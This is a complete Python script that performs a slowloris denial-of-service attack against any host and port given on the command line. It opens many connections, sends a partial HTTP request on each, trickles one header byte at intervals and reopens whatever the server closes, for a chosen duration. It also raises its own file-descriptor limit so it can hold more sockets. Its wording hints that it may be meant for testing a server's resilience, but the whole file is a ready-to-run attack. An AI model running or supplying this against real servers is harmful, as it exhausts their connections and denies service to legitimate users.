#!/usr/bin/env python3
"""A stranger's slow connections (slowloris): opens COUNT connections to HOST:PORT, sends the
start of a request on each and then one more header byte every INTERVAL seconds, reopening
what the server closes, for SECONDS seconds.
    slow-connections.py HOST PORT COUNT SECONDS [INTERVAL]"""
import resource, selectors, socket, sys, time

host, port, count, seconds = sys.argv[1], int(sys.argv[2]), int(sys.argv[3]), float(sys.argv[4])
interval = float(sys.argv[5]) if len(sys.argv) > 5 else 2.0
soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))


def open_one():
    s = socket.socket()
    s.setblocking(True)
    s.settimeout(5)
    s.connect((host, port))
    s.sendall(b"GET / HTTP/1.1\r\nHost: k\r\nX-a: ")
    s.setblocking(False)
    return s


conns = [open_one() for _ in range(count)]
print(f"{len(conns)} slow connections open", flush=True)
end = time.time() + seconds
reopened = 0
while time.time() < end:
    time.sleep(interval)
    for i, s in enumerate(conns):
        try:
            s.send(b"b")
            s.recv(1 << 16)
        except BlockingIOError:
            continue  # still open, nothing to read: as it should be for a stranger
        except OSError:
            pass
        # Closed or answered by the server: take the place again.
        try:
            s.close()
            conns[i] = open_one()
            reopened += 1
        except OSError:
            pass
print(f"reopened {reopened} connections the server had ended", flush=True)
